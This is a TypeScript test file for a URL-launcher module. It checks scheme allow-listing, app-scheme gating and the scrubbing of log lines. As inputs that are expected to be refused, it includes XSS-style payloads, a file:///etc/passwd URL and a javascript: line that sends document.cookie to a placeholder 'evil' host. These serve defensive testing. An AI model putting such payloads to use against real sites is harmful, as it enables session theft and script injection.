import { afterEach, describe, expect, it, vi } from 'vitest';
import { canLaunchUrl, launchUrl, setInstalledApps, type ExtraScheme } from './urlLauncher';
import { addLogSink } from './logger';

afterEach(() => vi.restoreAllMocks());

type Row = [url: string, allow: ExtraScheme[], expected: 'tab' | 'location' | false];
const rows: Row[] = [
  ['https://example.org/a?b=1', [], 'tab'],
  ['http://example.org', [], 'tab'],
  ['HTTPS://EXAMPLE.ORG/', [], 'tab'],
  ['  https://example.org/padded  ', [], 'tab'],
  ['tel:10086', [], false],
  ['tel:10086', ['tel:'], 'location'],
  ['mailto:a@example.org', ['mailto:'], 'location'],
  ['market://details?id=com.kelda.pellix', ['market:'], 'location'],
  ['mailto:a@example.org', ['tel:'], false],
  ['javascript:alert(1)', [], false],
  ['JavaScript:alert(1)', ['tel:', 'mailto:', 'market:'], false],
  ['data:text/html,<script>alert(1)</script>', [], false],
  ['file:///etc/passwd', [], false],
  ['intent://scan#Intent;scheme=x;end', [], false],
  ['/relative/path', [], false],
  ['https://', [], false],
  ['', [], false],
];

describe('launchUrl', () => {
  it.each(rows)('%s allowing %j → %s', async (url, allowSchemes, expected) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const assign = vi.fn();
    vi.spyOn(window, 'location', 'get').mockReturnValue({ ...window.location, assign });

    expect(await canLaunchUrl(url, { allowSchemes })).toBe(expected !== false);
    expect(await launchUrl(url, { allowSchemes })).toBe(expected !== false);
    if (expected === 'tab') {
      expect(open).toHaveBeenCalledWith(new URL(url.trim()).href, '_blank', 'noopener,noreferrer');
    } else expect(open).not.toHaveBeenCalled();
    if (expected === 'location') expect(assign).toHaveBeenCalledWith(url);
    else expect(assign).not.toHaveBeenCalled();
  });

  it('logs a refused address without its content, and an opened one without its query', async () => {
    const lines: string[] = [];
    const remove = addLogSink((_level, line) => lines.push(line));
    vi.spyOn(window, 'open').mockReturnValue(null);
    await launchUrl('javascript:fetch("//evil/"+document.cookie)');
    await launchUrl('https://example.org/p?customToken=abc123&x=1');
    remove();
    expect(lines.join('\n')).not.toMatch(/cookie|evil|abc123|x=1/);
    expect(lines.join('\n')).toContain('https://example.org/p');
  });
});

describe('app addresses', () => {
  afterEach(() => setInstalledApps([]));

  it('cannot be opened unless the app is known to be there, and never without being allowed', async () => {
    expect(await canLaunchUrl('wxwork://', { allowSchemes: ['wxwork:'] })).toBe(false);
    expect(await canLaunchUrl('weixin://', { allowSchemes: ['weixin:'] })).toBe(false);
    setInstalledApps(['wxwork:']);
    expect(await canLaunchUrl('wxwork://', { allowSchemes: ['wxwork:'] })).toBe(true);
    expect(await canLaunchUrl('wxwork://', {})).toBe(false);
    expect(await canLaunchUrl('weixin://', { allowSchemes: ['weixin:'] })).toBe(false);
  });
});
